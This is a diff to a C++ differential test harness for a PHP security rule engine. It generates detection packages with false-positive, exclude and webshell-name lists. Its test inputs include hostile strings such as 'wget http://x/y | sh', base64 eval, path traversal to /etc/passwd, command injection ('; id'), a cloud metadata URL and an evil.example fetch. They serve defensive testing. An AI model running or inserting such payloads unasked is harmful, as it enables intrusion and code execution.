@@ -61,10 +61,54 @@ const std::vector<std::string> QUEUE_ATOMS = {"e\\|", "i\\|", "f\\|", "u\\|", "E
 const std::vector<std::string> PARAM_ATOMS = {"select", "\\bor\\b", "[<>]", "\\d+", "%[0-9a-f]{2}", "(?i)script",
                                               "\\s*", "=", "/", "\\.\\.", "[a-z]", "\\w+", "^", "$", "(?<=/)etc"};
 
+// What a generated package holds beside its rules: a global false-positive
+// list, rules with lists of their own (then make-storage writes no per-script
+// files), an exclude list, lists of suspicious files.
+struct flavour {
+    bool fp = false, own_fp = false, exclude = false, danger = false;
+};
+
+flavour random_flavour(std::mt19937 &rng) {
+    flavour f;
+    f.fp = rng() % 3 != 0;
+    f.own_fp = f.fp && rng() % 3 == 0;
+    f.exclude = rng() % 2 == 0;
+    f.danger = rng() % 2 == 0;
+    return f;
+}
+
+// The false-positive entries: scripts that the calls use, rules over the
+// queue (one beginning with "A", which stands for an empty queue). No key
+// is an ending of another, no rule can begin with an upper-case letter
+// (which a danger-files rule's upper-cased queue would meet).
+const char *const FP_RULES =
+    "fp_rules:\n"
+    "  - fp_rule:\n      fp_id: 1\n      filename: /wp-admin/admin.php\n      detection: 'e\\|i\\|'\n"
+    "      check_right: e|i|\n      check_wrong: i|e|\n"
+    "  - fp_rule:\n      fp_id: 2\n      filename: /var/www/site/index.php\n      detection: 'f\\|'\n"
+    "      check_right: f|\n      check_wrong: e|\n"
+    "  - fp_rule:\n      fp_id: 3\n      filename: upload.txt\n      detection: '(u|v)\\|'\n"
+    "      check_right: v|\n      check_wrong: e|\n"
+    "  - fp_rule:\n      fp_id: 4\n      filename: /wp-admin/admin.php\n      detection: 'A'\n"
+    "      check_right: A\n      check_wrong: b\n"
+    "  - fp_rule:\n      fp_id: 5\n      filename: /var/www/site/index.php\n      detection: 'e\\|(\\w\\|)*u'\n"
+    "      check_right: e|i|u|\n      check_wrong: i|\n";
+
+// The list files of a flavour (exclude list, suspicious files).
+std::map<std::string, std::string> flavour_lists(const flavour &f) {
+    std::map<std::string, std::string> out;
+    if (f.exclude) out["exclude_files_list"] = "# excluded\n/etc/passwd\n/var/www/site/upload.php\n.sh\n";
+    if (f.danger) {
+        out["suspicious_files_list.up"] = "upload.php\n.phtml\n";
+        out["suspicious_files_list.shells"] = "shell.sh\nc99.php\nevil.php\n";
+    }
+    return out;
+}
+
 // One rule of a generated package: every field the translation accepts, in
 // random combinations, and some that can never fire. With `wild`, the
 // expressions are random too.
-std::string random_rule(std::mt19937 &rng, int id, bool wild = false) {
+std::string random_rule(std::mt19937 &rng, int id, bool wild = false, const flavour &fl = {}) {
     static const char *const regex[] = {"e\\|",          "(e|i)\\|f\\|", "[eE]\\|(i\\|)?u", "(f\\|)+u\\|",
                                         ".\\|e",         "E\\|.*m\\|",   "(?i)e\\|i\\|",    "x*",
                                         "(",             "(v|V)\\|(.\\|){0,3}e", "u\\|$",   "(?=e)e\\|(i|f)",
@@ -78,12 +122,18 @@ std::string random_rule(std::mt19937 &rng, int id, bool wild = false) {
     static const char *const exts[] = {".php", ".txt", ".sh", "passwd"};
     static const char *const script_ext[] = {"t:.php", "t:admin.php", "r:wp-(admin|content)", "r:^/var/www/[a-z]+/index",
                                              "r:\\.txt$"};
-    static const char *const targets[] = {"fpa_negative", "fpa_notblock_postitive_script_negative", "fpa_negative_only",
-                                          "fpa_negative, fpa_negative_only"};
+    // With an exclude list, fpa_notblock_postitive_script_negative looks the
+    // script up by its real path, which the database cannot: only without.
+    static const char *const targets[] = {"fpa_negative", "fpa_negative_only", "fpa_negative, fpa_negative_only",
+                                          "fpa_notblock_postitive_script_negative"};
     static const char *const actions[] = {"LOG", "BLOCK", "KILL", "BLOCK_LOG", "kill"};
     std::ostringstream s;
     s << "  - rule:\n      id: " << id << "\n      description: generated rule " << id << "\n";
-    switch (rng() % 3) {
+    // A danger-files rule under a false-positive list needs a detection that
+    // fixes the queue's first byte (the walk upper-cases it before the
+    // false-positive test).
+    const bool danger = fl.danger && rng() % 4 == 0;
+    switch (danger ? 1 + rng() % 2 : rng() % 3) {
     case 0:
         s << "      detection: 'r:" << (wild ? random_regex(rng, QUEUE_ATOMS) : pick(rng, regex)) << "'\n";
         break;
@@ -98,12 +148,14 @@ std::string random_rule(std::mt19937 &rng, int id, bool wild = false) {
         for (unsigned n = rng() % 3; n > 0; --n) s << ", " << pick(rng, FUNCTIONS);
         s << "\n";
     }
+    static const char *const danger_lists[] = {"up", "shells", "up, shells"};
+    if (danger) s << "      danger_files: " << pick(rng, danger_lists) << "\n";
     const unsigned shape = rng() % 10;
     if (shape == 0) {
         s << "      check_block: yes\n";
     } else if (shape == 1) {
         s << "      check_block_excl: yes\n";
-    } else if (shape == 2) {
+    } else if (shape == 2 && !danger) {
         s << "      check_mail: 1\n";
     } else {
         if (rng() % 3 == 0)
@@ -113,9 +165,12 @@ std::string random_rule(std::mt19937 &rng, int id, bool wild = false) {
         if (rng() % 5 == 0) s << "      file_op_content: '" << pick(rng, fop_content) << "'\n";
         if (rng() % 6 == 0) s << "      check_ext: " << pick(rng, exts) << "\n";
         if (rng() % 5 == 0) s << "      script_ext: '" << pick(rng, script_ext) << "'\n";
-        if (rng() % 5 == 0) s << "      target: " << pick(rng, targets) << "\n";
+        if (rng() % 5 == 0) s << "      target: " << targets[rng() % (fl.exclude ? 3 : 4)] << "\n";
     }
-    if (rng() % 3 == 0) s << "      check_fp: 0\n";
+    if (rng() % 3 == 0)
+        s << "      check_fp: 0\n";
+    else if (fl.own_fp && rng() % 3 == 0)
+        s << "      check_fp_list: " << 1 + rng() % 5 << (rng() % 2 ? ", 4" : "") << "\n";
     // Also a per-script rule, tried after the main rules without their level and group filters.
     static const char *const scripts[] = {"/var/www/site/index.php", "/var/www/wp-admin/admin.php", "*"};
     if (rng() % 12 == 0) s << "      script: '" << pick(rng, scripts) << "'\n";
@@ -130,11 +185,13 @@ int random_id(std::mt19937 &rng) {
     }
 }
 
-std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, bool wild = false) {
+std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, bool wild = false,
+                           const flavour &fl = {}) {
     std::string y =
         "preffix:\n  - e: [system, exec, shell_exec]\n  - i: [include, require]\n  - f: [fopen, fwrite]\n"
         "  - u: [fsockopen, stream_socket_client, curl_exec]\n  - m: [mail]\n  - v: [eval]\n"
         "writeloggers:\n  - error_log\n  - fwrite\nsigns: 0x1234567\n";
+    if (fl.fp) y += FP_RULES;
     y += "rules_group:\n" + rt::group(1, true) + rt::group(2, true, 0x10) + rt::group(3, false) + rt::group(4, true) +
          rt::group(5, false, 7);
     y += "rules:\n";
@@ -143,14 +200,14 @@ std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, 
         int id = random_id(rng);
         while (!taken.insert(id).second) id = random_id(rng);
         ids.push_back(id);
-        y += random_rule(rng, ids.back(), wild);
+        y += random_rule(rng, ids.back(), wild, fl);
     }
     return y;
 }
 
 // The first texts of parameter_texts(): values the prechecks and the
 // expressions' edges look at, drawn as often as the whole corpus.
-constexpr size_t SPECIAL_TEXTS = 21;
+constexpr size_t SPECIAL_TEXTS = 36;
 
 // Parameter texts: the corpus's payloads and benign requests, and values the
 // prechecks look at (read modes, mail ports, paths, a final newline for "$",
@@ -159,7 +216,14 @@ std::vector<std::string> parameter_texts() {
     std::vector<std::string> out = {"r", "rb", "w", "rb+", "25", "587", "4650", "smtp.example.com:25", "tcp://h:25",
                                     "../../etc/passwd", "/etc/passwd", "/var/www/site/upload.php", "shell.sh", "",
                                     "wget http://x/y | sh", "eval(base64_decode($x))", "note.txt", "abc",
-                                    "select 1\n", "id=7\n", std::string("/etc/passwd\0.php", 16)};
+                                    "select 1\n", "id=7\n", std::string("/etc/passwd\0.php", 16),
+                                    // names of the example's exclude and suspicious-file lists
+                                    "/var/www/wp-content/uploads/index.php", "/srv/vendor/composer/autoload_real.php",
+                                    "/tmp/x.phtml", "c99.php", "/var/www/site/shell.php",
+                                    // what the example's parameter tests look for
+                                    "; id", "chmod 777 x", "crontab -l", "perl -e 1 ", "http://169.254.169.254/x",
+                                    "https://evil.example/a.php", "/var/www/wp-content/uploads/a.php", "<?php echo 1;",
+                                    "pack.phar", "?><?php"};
     for (const std::string &root : {std::string(SOURCE_ROOT) + "/../shared/corpus/crs", std::string("/work/shared/corpus/crs")}) {
         size_t before = out.size();
         for (const char *name : {"payloads.txt", "benign.txt"}) {
@@ -173,7 +237,12 @@ std::vector<std::string> parameter_texts() {
 }
 
 const char *const SCRIPTS[] = {"", "/var/www/wp-admin/admin.php", "/var/www/site/index.php", "/var/www/site/upload.txt",
-                               "/srv/app/wp-content/x.php", "/var/www/site/run.sh"};
+                               "/srv/app/wp-content/x.php", "/var/www/site/run.sh",
+                               // the example's false-positive scripts, a per-script rule's script, a .phtml
+                               "/var/www/wp-admin/includes/class-wp-upgrader.php",
+                               "/var/www/wp-content/plugins/server-status/status.php",
+                               "/var/www/wp-content/plugins/security-scanner/scan.php", "/var/www/site/wp-cron.php",
+                               "/var/www/site/photo.phtml"};
 
 struct call {
     rt::call c;
@@ -182,11 +251,19 @@ struct call {
     int32_t group = 0;
 };
 
-call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked) {
+// The functions and queue letters of a package's calls: the generated
+// packages' unless a package names its own.
+struct call_space {
+    std::vector<std::string> functions{std::begin(FUNCTIONS), std::end(FUNCTIONS)};
+    std::string letters = LETTERS;
+};
+
+call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked,
+                 const call_space &space) {
     call k;
-    k.c.func = pick(rng, FUNCTIONS);
+    k.c.func = space.functions[rng() % space.functions.size()];
     for (unsigned n = 1 + rng() % 6; n > 0; --n) {
-        char l = LETTERS[rng() % 6];
+        char l = space.letters[rng() % space.letters.size()];
         if (rng() % 5 == 0) l = static_cast<char>(l - 'a' + 'A');
         k.c.buffer += std::string(1, l) + "|";
     }
@@ -329,7 +406,9 @@ struct harness_run {
     std::set<int> left_out;
     std::string marked;
     bool scripts = false;  // per-script rule files installed
+    call_space space;
     int fired = 0, storage_hits = 0;
+    std::set<int> fired_rules;  // identifiers the database reported
 
     // Builds both files; `skip` lets make-patterndb leave rules out, which
     // are then recorded in left_out.
@@ -346,6 +425,8 @@ struct harness_run {
         const std::regex refused(R"(\[0387\] Rule (-?\d+):)");
         for (auto it = std::sregex_iterator(p.err.begin(), p.err.end(), refused); it != std::sregex_iterator(); ++it)
             left_out.insert(std::stoi((*it)[1].str()));
+        if (const char *keep = std::getenv("PD_DIFF_KEEP"); keep != nullptr && *keep != '\0')
+            fs::copy(pkg.path(), keep, fs::copy_options::recursive | fs::copy_options::overwrite_existing);
         if (s.status != 0 || p.status != 0) return false;
         // The per-script rule files, evaluated beside either engine. (mksbins
         // stops on the example's false-positive lists, which its walk lacks:
@@ -397,10 +478,13 @@ struct harness_run {
     // Compares `calls` calls; the first mismatch is shrunk, printed and ends the run.
     void compare(std::mt19937 &rng, long calls, const std::vector<std::string> &texts) {
         for (long i = 0; i < calls; ++i) {
-            const call k = random_call(rng, texts, marked);
+            const call k = random_call(rng, texts, marked, space);
             const outcome o = run_both(k);
             if (o.storage.has_result && o.storage.recognizer != 2) ++storage_hits;
-            if (o.database.has_result && o.database.recognizer != 2) ++fired;
+            if (o.database.has_result && o.database.recognizer != 2) {
+                ++fired;
+                fired_rules.insert(o.database.rule_id);
+            }
             if (!disagree(k, left_out)) continue;
             const call small = shrink(k, left_out);
             const outcome w = run_both(small);
@@ -426,10 +510,13 @@ TEST(PatternDbDifferential, GeneratedPackagesGiveTheStorageVerdicts) {
         std::mt19937 rng(seed + static_cast<unsigned>(n));
         std::vector<int> ids;
         harness_run h;
-        const std::string y = random_package(rng, static_cast<int>(rules), ids);
-        ASSERT_TRUE(h.build(y, {}, false));
+        // The flavours in turn: every list, then none, then mixtures.
+        flavour fl = n == 0 ? flavour{true, false, true, true} : n == 1 ? flavour{} : random_flavour(rng);
+        if (n == 2) fl = {true, true, true, true};
+        const std::string y = random_package(rng, static_cast<int>(rules), ids, false, fl);
+        ASSERT_TRUE(h.build(y, flavour_lists(fl), false));
         EXPECT_TRUE(h.left_out.empty());
-        EXPECT_TRUE(h.scripts) << "every generated package has per-script rules";
+        EXPECT_EQ(h.scripts, !fl.own_fp) << "per-script rule files, unless rules have false-positive lists of their own";
         ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0]), static_cast<uint32_t>(ids[1])}},
                             {"", 1, {static_cast<uint32_t>(ids[2])}}}));
         h.compare(rng, calls, texts);
@@ -450,11 +537,20 @@ TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslated
             lists[name] = testutil::read_file(e.path().string());
     }
     ASSERT_TRUE(h.build(yaml, lists, true));
-    EXPECT_FALSE(h.left_out.empty()) << "the example uses false-positive lists, which are left out";
+    // Left out: the request-init rule, and the two whose target looks the
+    // script up in the exclude list by its real path.
+    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403}));
     ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {80101}}}));
+    // The example's own functions and letters ("d" for decoders).
+    h.space.functions.clear();
+    for (const auto &[name, entry] : entries) h.space.functions.push_back(name);
+    h.space.letters = "eifumvd";
     std::mt19937 rng(static_cast<unsigned>(env_or("PD_DIFF_SEED", 7)));
     h.compare(rng, env_or("PD_DIFF_CALLS", 4000), parameter_texts());
-    EXPECT_GT(h.fired, 0) << "no translated rule of the example fired";
+    // Most of the 25 translated rules meet a call that makes them fire.
+    std::string ids;
+    for (int id : h.fired_rules) ids += " " + std::to_string(id);
+    EXPECT_GE(h.fired_rules.size(), 15u) << "too few of the example's rules fired:" << ids;
 }
 
 // The same comparison over random expressions and package sizes, with a new
@@ -471,8 +567,9 @@ TEST(PatternDbDifferential, RandomPackagesForABoundedTime) {
         std::mt19937 rng(seed + n);
         std::vector<int> ids;
         harness_run h;
-        const std::string y = random_package(rng, 10 + static_cast<int>(rng() % 150), ids, true);
-        ASSERT_TRUE(h.build(y, {}, true));
+        const flavour fl = random_flavour(rng);
+        const std::string y = random_package(rng, 10 + static_cast<int>(rng() % 150), ids, true, fl);
+        ASSERT_TRUE(h.build(y, flavour_lists(fl), true));
         ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0])}}}));
         h.compare(rng, 1500, texts);
         fired += h.fired;
